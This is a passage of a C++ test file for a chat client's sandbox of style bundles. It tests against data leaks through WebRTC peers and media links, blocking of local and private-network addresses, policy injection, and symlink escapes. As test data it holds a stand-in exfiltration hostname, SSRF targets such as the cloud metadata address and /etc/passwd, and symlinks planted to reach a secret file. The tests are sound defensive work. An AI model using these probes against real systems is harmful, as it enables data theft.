    // This setting belongs to the engine as a whole and not to one view, so it is emptied again at
    // the end of the test.
    ZVWebEngine::treatAsPublicForTesting({internet.url(QString())});
    const QString picture = internet.url("/picture.png").toString();

    // The order of the rounds matters, as the servers and counters are kept across both: the round
    // without media expects no request at all, and requests from a round with media would still be
    // in the lists.
    for (const bool embed : {false, true}) {
        SCOPED_TRACE(embed ? "media embedded" : "media not embedded");
        defaults()->setValue(QStringLiteral("embedMedia"), embed);
        show(QStringLiteral("Reaching"));
        const QVariantMap peers =
            evalJSON(view.get(), QStringLiteral("tryPeers('zvexfil-c2VjcmV0.example.com', %1, %2)").arg(stun.localPort()).arg(turn.serverPort()))
                .toMap();
        // "absent" is the one result accepted. A way that was not tried gives an empty string and
        // fails, as do "made", "failed" and "unreached".
        for (const char *way : {"page", "prefixed", "after delete", "fresh frame", "blank frame", "written frame",
                                "written frame by index", "parsed frame", "parsed frame by index", "parsed frame in the list",
                                "parsed frame document", "frame in a parsed frame", "nested frame", "written in a frame",
                                "frame in a shadow tree", "frame by index", "srcdoc frame",
                                "after the page changed built-ins"})
            EXPECT_EQ(peers.value(QLatin1String(way)).toString(), QStringLiteral("absent")) << way;
        // With media off the second argument is an empty string, which is false in JavaScript, so
        // the altered forms of the link are left out.
        eval(view.get(), QStringLiteral("reach('%1', %2); 0").arg(local.url(QString()).toString(), embed ? QStringLiteral("'%1'").arg(picture) : QStringLiteral("''")));

        // The lines: a link from the Internet, one the server there moves to
        // the user's machine, and one to the user's machine.
        const auto line = [](const char *id, const QString &image) {
            // Builds a live line marked as embedded, with the link as both its text and its image.
            // Whether it is embedded then depends on the setting and on where the link leads.
            return QVariantMap{{"msgID", id}, {"msgType", "msgMessage"}, {"msgDescription", image}, {"msgEmbedded", true},
                               {"msgCurrent", true}, {"msgImage", image}, {"date", QDateTime::currentDateTimeUtc()}};
        };
        view->appendMessages({line("Lpublic", picture), line("Lmoved", internet.url("/moved.png").toString()),
                              line("Llocal", local.url("/own.png").toString())});
        // Gives -1 when the line has no image element, 0 while an image has not loaded and 4 once
        // the test picture is shown.
        const QString shown = QStringLiteral("(function(){var i=document.querySelector('#%1 img');return i?i.naturalWidth:-1;})()");
        if (embed) {
            ASSERT_TRUE(QTest::qWaitFor([&] { return eval(view.get(), shown.arg("Lpublic")).toInt() == 4; }, 30000));
            // Waits until the redirecting link has been requested; otherwise the checks on the
            // local server could pass before the redirect was tried.
            ASSERT_TRUE(QTest::qWaitFor([&] { return internet.targets.contains("/moved.png"); }, 30000));
            // A script may show the line's link again, unchanged.
            eval(view.get(), QStringLiteral("var again=new Image();again.src='%1';document.body.appendChild(again);0").arg(picture));
        } else {
            // The page makes an image element when the embed flag and the address are both set.
            // With media off the flag is false, so the line stays text.
            EXPECT_EQ(eval(view.get(), shown.arg("Lpublic")).toInt(), -1);
        }
        // The link to the user's machine is the line's text, not fetched.
        EXPECT_EQ(eval(view.get(), shown.arg("Llocal")).toInt(), -1);
        // Time for whatever would still come.
        QTest::qWait(2000);
        eval(view.get(), QStringLiteral("0"));
        EXPECT_TRUE(local.targets.isEmpty()) << local.targets.join(' ').constData();
        // The engine learns where a redirect leads by connecting there, and
        // then sends nothing.
        EXPECT_LE(local.connections, embed ? 1 : 0);
        // Targets are compared whole, so "/picture.png?data=secret", which the script builds from
        // the line's link, would fail here.
        for (const QByteArray &target : std::as_const(internet.targets))
            EXPECT_TRUE(target == "/picture.png" || target == "/moved.png") << target.constData();
        // Also fails if nothing was requested with media on, so the test cannot pass merely
        // because no page loads anything.
        EXPECT_EQ(internet.targets.isEmpty(), !embed);
        // Neither counter is reset between the rounds, so the second pass covers both of them.
        EXPECT_EQ(datagrams, 0);
        EXPECT_EQ(turnConnections, 0);
        EXPECT_TRUE(pageStayed(QStringLiteral("Reaching")));
        view.reset();
    }
    ZVWebEngine::treatAsPublicForTesting({});
}

TEST(StyleSandboxPolicy, MediaLinksIntoTheUsersOwnNetworkAreNotEmbedded)
{
    const struct
    {
        const char *link;
        bool embeddable;
    } cases[] = {
        {"https://example.org/a.png", true},
        {"http://93.184.216.34/a.png", true},
        {"http://[2606:2800:220:1::1]/a.png", true},
        {"http://cafe.be/a.png", true},
        {"http://127.0.0.1/a.png", false},
        {"http://127.8.9.10:8080/a.png", false},
        {"http://localhost/a.png", false},
        {"http://LOCALHOST./a.png", false},
        {"http://printer.localhost/a.png", false},
        {"http://nas.local/a.png", false},
        {"http://10.1.2.3/a.png", false},
        {"http://172.16.0.1/a.png", false},
        {"http://172.31.255.255/a.png", false},
        {"http://192.168.1.1/a.png", false},
        {"http://169.254.169.254/latest/meta-data/", false},
        {"http://100.64.0.1/a.png", false},
        {"http://0.0.0.0/a.png", false},
        {"http://0/a.png", false},
        {"http://2130706433/a.png", false},
        {"http://0x7f.1/a.png", false},
        {"http://0177.0.0.1/a.png", false},
        {"http://3232235777/a.png", false},
        {"http://[::1]/a.png", false},
        {"http://[::]/a.png", false},
        {"http://[fe80::1]/a.png", false},
        {"http://[fd00::1]/a.png", false},
        {"http://[fc00::1]/a.png", false},
        {"http://[::ffff:127.0.0.1]/a.png", false},
        {"http://[::ffff:192.168.0.1]/a.png", false},
        {"http://[64:ff9b::a00:1]/a.png", false},
        {"http://224.0.0.1/a.png", false},
        {"http://255.255.255.255/a.png", false},
        {"ftp://example.org/a.png", false},
        {"file:///etc/passwd", false},
    };
    for (const auto &c : cases)
        EXPECT_EQ(ZVWebEngine::isEmbeddableMediaLink(QUrl(QString::fromLatin1(c.link))), c.embeddable) << c.link;
}

TEST(StyleSandboxPolicy, ThePolicyGoesFirstAndKeepsTheDoctype)
{
    const QString policy = QStringLiteral("default-src 'none'");
    // With no page around it the function returns the bare element, which is then used to build
    // the expected results below.
    const QByteArray meta = ZVWebEngine::withContentSecurityPolicy("", policy);
    EXPECT_EQ(meta, QByteArray("<meta data-zerovan-policy http-equiv=\"Content-Security-Policy\" content=\"default-src 'none'\">"));
    struct Case
    {
        QByteArray html;
        QByteArray expected; // "M" stands for the policy
    };
    // A byte order mark, spaces and closed comments may precede the doctype, and the policy then
    // goes right behind it. With no doctype, one inside an unclosed comment or one after other
    // content, the policy goes to the very front, ahead of anything that could load or run.
    const QList<Case> cases = {
        {"<!DOCTYPE html><html>", "<!DOCTYPE html>M<html>"},
        {"\xEF\xBB\xBF <!-- c --> <!doctype html>\n<p>", "\xEF\xBB\xBF <!-- c --> <!doctype html>M\n<p>"},
        {"<html><head>", "M<html><head>"},
        {"<!-- unclosed <!DOCTYPE html>", "M<!-- unclosed <!DOCTYPE html>"},
        {"<p>x</p><!DOCTYPE html>", "M<p>x</p><!DOCTYPE html>"},
    };
    for (const Case &c : cases) {
        QByteArray expected = c.expected;
        // Every capital M is replaced, so the pages in the cases must not contain one of their
        // own.
        expected.replace("M", meta);
        EXPECT_EQ(ZVWebEngine::withContentSecurityPolicy(c.html, policy), expected) << c.html.constData();
    }

    // Inline scripts by their hashes (line ends as the parser reads them), not those with a source.
    const QByteArray body = "window.a = 1;\nwindow.b = 2;";
    const QString hash = QString::fromLatin1(QCryptographicHash::hash(body, QCryptographicHash::Sha256).toBase64());
    // The two inline scripts differ only in their line ends. A browser reads \r\n as \n before it
    // hashes, so both give the same hash, which is listed once. The tag is found in any mix of
    // case, and the script with a src adds nothing.
    EXPECT_EQ(ZVWebEngine::inlineScriptHashes("<script src=\"x.js\"></script><SCRIPT type=\"text/javascript\">window.a = 1;\r\n"
                                              "window.b = 2;</Script><script>window.a = 1;\nwindow.b = 2;</script>"),
              QStringList{hash});

    // A bundle name cannot add to the policy; media follow the setting.
    const QString odd = ZVWebEngine::contentSecurityPolicy(QUrl("zvstyle://style/a%3B%20script-src%20*/index.html"), false);
    // The semicolon and spaces stay encoded and the star becomes %2A, so the whole name remains
    // one source inside the directive.
    EXPECT_TRUE(odd.contains(QLatin1String("script-src zvstyle://style/a%3B%20script-src%20%2A/;"))) << qPrintable(odd);
    EXPECT_TRUE(odd.contains(QLatin1String("frame-src 'none'")));
    EXPECT_FALSE(odd.contains(QLatin1String("http:")));
    const QString on = ZVWebEngine::contentSecurityPolicy(QUrl("zvstyle://style/Whisper/index.html"), true);
    EXPECT_TRUE(on.contains(QLatin1String("frame-src http: https:")));
    // Turning media on opens frames to web addresses, but requests by script and forms stay
    // closed.
    EXPECT_TRUE(on.contains(QLatin1String("connect-src 'none'")));
    EXPECT_TRUE(on.contains(QLatin1String("form-action 'none'")));
}

// ---- bundles that lead out ----------------------------------------------------------------------

namespace {

// A good bundle with an index page at `path`.
void writeBundle(const QString &path)
{
    writeFile(path + "/Contents/Resources/index.html",
              "<!DOCTYPE html><html><body><p>a page long enough to count as one</p></body></html>");
}

} // namespace

TEST(StyleBundles, LinksLeadingOutAreRefusedAtInstallAndAtLoad)
{
    installShipped();
    QTemporaryDir outside;
    ASSERT_TRUE(outside.isValid());
    // What a link would reach: a folder with a page and a secret.
    writeFile(outside.path() + "/index.html", "<!DOCTYPE html><html><body><p>not part of any bundle at all</p></body></html>");
    // Has no counterpart inside any bundle, so if an address ending in "secret" is answered, the
    // content came from outside.
    writeFile(outside.path() + "/secret", "secret");
    writeBundle(outside.path() + "/Elsewhere.zvr2Style");

    // make receives the path of the bundle to create, so the same plant serves for styles and
    // emoticon sets, both among the downloads and in the user's folders.
    struct Plant
    {
        const char *name;
        std::function<void(const QString &bundle)> make; // bundle: the folder to make
    };
    // The link is in turn the bundle folder itself, its Resources folder, one file with an
    // absolute target and one file with a relative target. The last two bundles are otherwise
    // complete, so the link is the one reason to refuse them.
    const QList<Plant> plants = {
        {"LinkedRoot", [&](const QString &bundle) { QFile::link(outside.path() + "/Elsewhere.zvr2Style", bundle); }},
        {"LinkedResources", [&](const QString &bundle) {
             QDir().mkpath(bundle + "/Contents");
             QFile::link(outside.path(), bundle + "/Contents/Resources");
         }},
        {"LinkedFile", [&](const QString &bundle) {
             writeBundle(bundle);
             QFile::link(outside.path() + "/secret", bundle + "/Contents/Resources/secret");
         }},
        {"RelativeLink", [&](const QString &bundle) {
             writeBundle(bundle);
             // A relative target is resolved from the folder that holds the link. Three steps up
             // from Contents/Resources is the folder the bundle lies in, so among the downloads it
             // meets the "secret" written there below.
             QFile::link(QStringLiteral("../../../secret"), bundle + "/Contents/Resources/secret");
         }},
    };

    // At install: from a folder of downloads.
    QTemporaryDir downloads;
    writeFile(downloads.path() + "/secret", "secret");
    for (const Plant &plant : plants) {
        SCOPED_TRACE(plant.name);
        const QString item = downloads.path() + "/" + plant.name + ".zvr2Style";
        plant.make(item);
        // The function returns the reason for refusing, and an empty string when the add-on is
        // acceptable.
        EXPECT_FALSE(ZVStyleExtensions::addOnRefusal(item).isEmpty());
        // Called in spite of the refusal above, to show that installing does its own check and
        // does not rely on the caller having asked.
        ZVStyleExtensions::installAddOnToPath(item, ZVStyleExtensions::stylesFolder());
        EXPECT_FALSE(QFileInfo::exists(ZVStyleExtensions::stylesFolder() + "/" + plant.name + ".zvr2Style"));
        // Emoticon sets alike.
        const QString set = downloads.path() + "/" + plant.name + ".zvr2Emoticons";
        plant.make(set);
        ZVStyleExtensions::installAddOnToPath(set, ZVStyleExtensions::emoticonsFolder());
        EXPECT_FALSE(QFileInfo::exists(ZVStyleExtensions::emoticonsFolder() + "/" + plant.name + ".zvr2Emoticons"));
    }
    // A link that stays inside its bundle is no reason to refuse it.
    const QString inner = downloads.path() + "/Inner.zvr2Style";
    writeBundle(inner);
    // The target is a bare file name, so it resolves to the page beside the link and stays within
    // the bundle.
    ASSERT_TRUE(QFile::link(QStringLiteral("index.html"), inner + "/Contents/Resources/other.html"));
    EXPECT_EQ(ZVStyleExtensions::addOnRefusal(inner), QString());
    ZVStyleExtensions::installAddOnToPath(inner, ZVStyleExtensions::stylesFolder());
    // The link is expected to arrive as a link, not as a copy of the page it points to.
    EXPECT_TRUE(QFileInfo(ZVStyleExtensions::stylesFolder() + "/Inner.zvr2Style/Contents/Resources/other.html").isSymLink());

    // At load: planted straight into the user's folders.
    for (const Plant &plant : plants) {
        const QString name = QString::fromLatin1(plant.name);
        // Written straight into place without the installer, so the checks made while loading have
        // to catch them alone.
        plant.make(ZVStyleExtensions::stylesFolder() + "/" + name + ".zvr2Style");
        plant.make(ZVStyleExtensions::emoticonsFolder() + "/" + name + ".zvr2Emoticons");
    }
    // Reads both folders at once instead of waiting for the watchers to notice the change.
    ZVStyleController::shared()->loadStyles();
    ZVEmoticonsController::shared()->loadEmoticons();
    // Shows that the list was really read again; an empty list would satisfy the negative checks
    // below as well.
    EXPECT_TRUE(ZVStyleController::shared()->styleNames().contains("Inner"));
    ZVWebView view;
    view.resize(400, 300);
    view.show();
    for (const Plant &plant : plants) {
        SCOPED_TRACE(plant.name);
        const QString name = QString::fromLatin1(plant.name);
        EXPECT_FALSE(ZVStyleController::shared()->styleNames().contains(name));
        EXPECT_FALSE(ZVEmoticonsController::shared()->setNames().contains(name));
        EXPECT_EQ(ZVStyle(name).indexPath(), QString());
        // Nothing from outside is served (a refused bundle's own files may be).
        for (const char *host : {"style", "emoticons"})
            EXPECT_EQ(ZVWebEngine::fileForURL(QUrl(QStringLiteral("zvstyle://%1/%2/secret").arg(host, name))), QString())
                << host;
        // In these two bundles the index page itself comes from outside. The other two have an
        // index page of their own, which may still be served.
        if (name == QLatin1String("LinkedRoot") || name == QLatin1String("LinkedResources")) {
            EXPECT_EQ(ZVWebEngine::fileForURL(QUrl(QStringLiteral("zvstyle://style/%1/index.html").arg(name))), QString());
        }
        const QUrl before = view.webPage()->expectedURL();
        view.loadStyleWithName(name);
        // Asking for a refused style must leave the view where it was, so the address it expects
        // is the same before and after.
        EXPECT_EQ(view.webPage()->expectedURL(), before);
    }
}

} // namespace style_sandbox_test
